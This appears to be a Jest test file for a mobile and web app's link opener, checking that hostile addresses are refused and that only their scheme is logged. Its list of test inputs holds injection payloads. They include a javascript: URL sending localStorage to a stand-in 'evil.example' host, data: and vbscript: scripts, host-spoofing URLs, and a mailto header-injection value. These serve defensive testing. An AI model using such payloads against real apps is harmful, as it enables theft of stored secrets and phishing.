import * as WebBrowser from 'expo-web-browser';
import { Linking, Platform } from 'react-native';

import { addressKind, frameAccess } from './externalAddress';
import * as phone from './opener';
import * as browser from './opener.web';

jest.mock('expo-web-browser', () => ({
  WebBrowserPresentationStyle: { PAGE_SHEET: 'pageSheet' },
  getCustomTabsSupportingBrowsersAsync: jest.fn(),
  openBrowserAsync: jest.fn(async () => ({ type: 'opened' })),
}));

const inAppBrowser = jest.mocked(WebBrowser);
const theme = { surfaceTertiary: '#F4F4F4', textPrimary: '#1B1B1F', backgroundPrimary: '#FFFFFF' };
const url = 'https://example.org/help';
const NOT_SUPPORTED = { opened: false, message: 'Sorry, the requested url is not supported.' };
const NOT_OPENED = { opened: false, message: 'Sorry, there was an error opening the requested url.' };

let openURL: jest.SpyInstance;
let canOpenURL: jest.SpyInstance;
let log: jest.SpyInstance;
// The browser twin follows a link: what it was given is recorded here.
let followed: { href: string; target: string; rel: string }[];
beforeEach(() => {
  jest.clearAllMocks();
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
  canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  log = jest.spyOn(console, 'log').mockImplementation(() => {});
  followed = [];
  const createElement = () => {
    const link = { href: '', target: '', rel: '', click: () => followed.push({ href: link.href, target: link.target, rel: link.rel }) };
    return link;
  };
  (globalThis as { document?: unknown }).document = { createElement };
});
afterEach(() => {
  jest.restoreAllMocks();
  delete (globalThis as { document?: unknown }).document;
});

// Each hostile address carries SECRET where a script or a rider's value would be, so the log
// line can be checked to hold nothing of the address beyond its scheme.
const HOSTILE: [string, string][] = [
  ['a script address', 'javascript:fetch("//evil.example/"+localStorage.SECRET)'],
  ['a script address in mixed case', 'JaVaScRiPt:alert(SECRET)'],
  ['a script address after a blank', ' javascript:alert(SECRET)'],
  ['a script address after a tab and a line break', '\t\njavascript:alert(SECRET)'],
  ['a web address after a blank', ' https://evil.example/SECRET'],
  ['a data address', 'data:text/html,<script>alert(SECRET)</script>'],
  ['a script of the old scripting engine', 'vbscript:msgbox(SECRET)'],
  ['a file on the device', 'file:///data/SECRET/secureStorage'],
  ['an Android intent', 'intent://SECRET#Intent;scheme=http;package=evil;end'],
  ['a relative address', '/server/SECRET'],
  ['an address without a scheme', 'evil.example/SECRET'],
  ['an empty address', ''],
  ['a very long web address', `https://evil.example/SECRET${'a'.repeat(5000)}`],
  ['a web address with a user part', 'https://tallwick.example@evil.example/SECRET'],
  ['a web address hiding a direction change', 'https://evil.example/\u202Egnp.SECRET'],
  ['a web address with a backslash', 'https://evil.example\\@tallwick.example/SECRET'],
  ['a telephone address holding a script', 'tel:javascript:alert(SECRET)'],
  ['a mail address with a line break', 'mailto:help@evil.example?body=SECRET\r\nBcc: all@evil.example'],
];

// Every caller's kind of address: its opener on the phone and in the browser.
type Opener = (address: string) => Promise<unknown>;
const CALLERS: [string, Opener, Opener][] = [
  ['in-app page', (a) => phone.openInAppBrowserLink(a, theme), (a) => browser.openInAppBrowserLink(a, theme)],
  ['web page', (a) => phone.openExternalUrl(a, { kinds: ['web'] }), (a) => browser.openExternalUrl(a, { kinds: ['web'] })],
  ['phone', (a) => phone.openExternalUrl(a, { kinds: ['phone'], askFirst: true }), (a) => browser.openExternalUrl(a, { kinds: ['phone'] })],
  ['mail', (a) => phone.openExternalUrl(a, { kinds: ['mail'] }), (a) => browser.openExternalUrl(a, { kinds: ['mail'] })],
  ['any address', (a) => phone.openExternalUrl(a), (a) => browser.openExternalUrl(a)],
];

const CASES = CALLERS.flatMap(([caller, onPhone, inBrowser]) => HOSTILE.map(([what, address]) => [caller, what, address, onPhone, inBrowser] as const));

describe.each(['phone', 'browser'] as const)('the %s opener', (platform) => {
  test.each(CASES)('%s: refuses %s, logging only its scheme', async (_caller, _what, address, onPhone, inBrowser) => {
    await expect((platform === 'phone' ? onPhone : inBrowser)(address)).resolves.toEqual(NOT_SUPPORTED);

    expect(openURL).not.toHaveBeenCalled();
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(inAppBrowser.openBrowserAsync).not.toHaveBeenCalled();
    expect(followed).toEqual([]);
    expect(log).toHaveBeenCalledTimes(1);
    const line = String(log.mock.calls[0][0]);
    expect(line).toMatch(/^opener: refused an address with scheme "[a-z]+"$/);
    expect(line).not.toContain('SECRET');
  });

  test.each([
    ['a web page', 'https://tallwick.example/places/summit-bakery?from=app#hours', ['web']],
    ['a plain web page with a port', 'HTTP://127.0.0.1:8787/legal/terms', ['web']],
    ['a telephone number as the records write it', 'tel:+44 20 7946 0958', ['phone']],
    ['a text message with a body', 'sms:+19705550199?body=Lost%20bag', ['phone']],
    ['a mail draft', 'mailto:help@tallwick.example?subject=Tallwick%20App%20Help&body=Name%3A%20Ann%0D%0A', ['mail']],
  ] as const)('hands on %s', async (_what, address, kinds) => {
    const open = platform === 'phone' ? phone.openExternalUrl : browser.openExternalUrl;
    await expect(open(address, { kinds })).resolves.toEqual({ opened: true });
    if (platform === 'phone') expect(openURL).toHaveBeenCalledWith(address);
    else expect(followed.map((link) => link.href)).toEqual([address]);
    expect(log).not.toHaveBeenCalled();
  });

  test.each([
    ['a telephone number to a web page caller', 'tel:+19705550199', ['web']],
    ['a web page to the dialler', 'https://tallwick.example/call', ['phone']],
    ['a store page to a caller that takes no store pages', 'itms-apps://apps.apple.com/app/id000000', undefined],
  ] as const)('refuses %s', async (_what, address, kinds) => {
    const open = platform === 'phone' ? phone.openExternalUrl : browser.openExternalUrl;
    await expect(open(address, { kinds })).resolves.toEqual(NOT_SUPPORTED);
  });
});

test('the browser opens a web page in a new tab that has no hold on the app, and a number in place', async () => {
  await browser.openInAppBrowserLink(url, theme);
  await browser.openExternalUrl('tel:+19705550199');
  expect(followed).toEqual([
    { href: url, target: '_blank', rel: 'noopener noreferrer' },
    { href: 'tel:+19705550199', target: '', rel: 'noopener noreferrer' },
  ]);
});

test.each([
  ['a hostile address', 'javascript:alert(1)', ['mail'], false],
  ['a mail address to a mail caller', 'mailto:help@tallwick.example', ['mail'], true],
  ['a mail address to a phone caller', 'mailto:help@tallwick.example', ['phone'], false],
] as const)('the phone is asked whether an app takes %s only when it is accepted', async (_what, address, kinds, asked) => {
  await expect(phone.canOpenExternalUrl(address, kinds)).resolves.toBe(asked);
  expect(canOpenURL).toHaveBeenCalledTimes(asked ? 1 : 0);
  await expect(browser.canOpenExternalUrl(address, kinds)).resolves.toBe(asked);
});

test.each([
  ['the system cannot open it', () => canOpenURL.mockResolvedValue(false), NOT_OPENED],
  ['the question fails', () => canOpenURL.mockRejectedValue(new Error('no')), NOT_SUPPORTED],
  ['opening fails', () => openURL.mockRejectedValue(new Error('No activity found')), NOT_OPENED],
])('asking first, an accepted address that %s gives its failure text', async (_case, arrange, outcome) => {
  arrange();
  await expect(phone.openExternalUrl('tel:+19705550199', { askFirst: true })).resolves.toEqual(outcome);
});

test.each([
  ['the stores own page', 'itms-apps://apps.apple.com/app/id000000', 'store'],
  ['an Android store page', 'market://details?id=example.tallwick', 'store'],
  ['a store address holding a blank', 'market://details?id=x y', undefined],
  ['a scheme named like an object property', 'constructor:x', undefined],
  ['a scheme named like an object property (proto)', '__proto__:x', undefined],
])('%s is of kind %s', (_what, address, kind) => {
  expect(addressKind(address)).toBe(kind);
});

describe('a page view', () => {
  const policy = { backendOrigin: 'http://127.0.0.1:8787', allowPlainHttp: false };
  test.each([
    ['the backend own page', 'http://127.0.0.1:8787/server/modules/stripe/tip.php?rideId=1', policy, 'own'],
    ['the backend own page in capitals', 'HTTP://127.0.0.1:8787/legal/privacy', policy, 'own'],
    ['a secure page of another host', 'https://tallwick.example/privacy', policy, 'foreign'],
    ['a page on the backend host at another port', 'http://127.0.0.1:8788/legal/privacy', policy, undefined],
    ['a plain page of another host in a release build', 'http://tallwick.example/privacy', policy, undefined],
    ['a plain page of another host in a demo build', 'http://tallwick.example/privacy', { ...policy, allowPlainHttp: true }, 'foreign'],
    ['a data page', 'data:text/html,<script>alert(1)</script>', { ...policy, allowPlainHttp: true }, undefined],
    ['a script address', 'javascript:alert(1)', { ...policy, allowPlainHttp: true }, undefined],
    ['an address looking like the backend after a user part', 'http://127.0.0.1:8787@evil.example/', policy, undefined],
  ] as const)('shows %s as %s', (_what, address, framePolicy, access) => {
    expect(frameAccess(address, framePolicy)).toBe(access);
  });
});

describe('the in-app browser on the phone', () => {
  function onAndroid(browserPackages: string[] | Error) {
    jest.replaceProperty(Platform, 'OS', 'android');
    if (browserPackages instanceof Error) inAppBrowser.getCustomTabsSupportingBrowsersAsync.mockRejectedValue(browserPackages);
    else inAppBrowser.getCustomTabsSupportingBrowsersAsync.mockResolvedValue({ browserPackages, servicePackages: [] });
  }

  test('iOS opens a page sheet tinted with the theme, bars fixed, reader mode off', async () => {
    await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: true });

    expect(inAppBrowser.openBrowserAsync).toHaveBeenCalledWith(
      url,
      expect.objectContaining({
        dismissButtonStyle: 'done',
        readerMode: false,
        enableBarCollapsing: false,
        toolbarColor: '#F4F4F4',
        controlsColor: '#1B1B1F',
        presentationStyle: 'pageSheet',
      }),
    );
    expect(openURL).not.toHaveBeenCalled();
  });

  test('Android with a capable browser shows the title, themed toolbars and collapses the address bar', async () => {
    onAndroid(['com.android.chrome']);
    await phone.openInAppBrowserLink(url, theme);

    expect(inAppBrowser.openBrowserAsync).toHaveBeenCalledWith(
      url,
      expect.objectContaining({
        showTitle: true,
        toolbarColor: '#F4F4F4',
        secondaryToolbarColor: '#F4F4F4',
        enableBarCollapsing: true,
        enableDefaultShareMenuItem: true,
      }),
    );
    expect(openURL).not.toHaveBeenCalled();
  });

  test.each([
    ['no capable browser', []],
    ['the question fails', new Error('Package Manager not found')],
  ])('Android hands the address to the system when %s', async (_case, packages) => {
    onAndroid(packages);
    await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: true });

    expect(inAppBrowser.openBrowserAsync).not.toHaveBeenCalled();
    expect(openURL).toHaveBeenCalledWith(url);
  });

  test.each([
    ['the in-app browser', () => inAppBrowser.openBrowserAsync.mockRejectedValueOnce(new Error('Another browser is already open'))],
    ['the system', () => (onAndroid([]), openURL.mockRejectedValueOnce(new Error('Another browser is already open')))],
  ])("a failure of %s resolves with the failure's message", async (_case, arrange) => {
    arrange();
    await expect(phone.openInAppBrowserLink(url, theme)).resolves.toEqual({ opened: false, message: 'Another browser is already open' });
  });
});
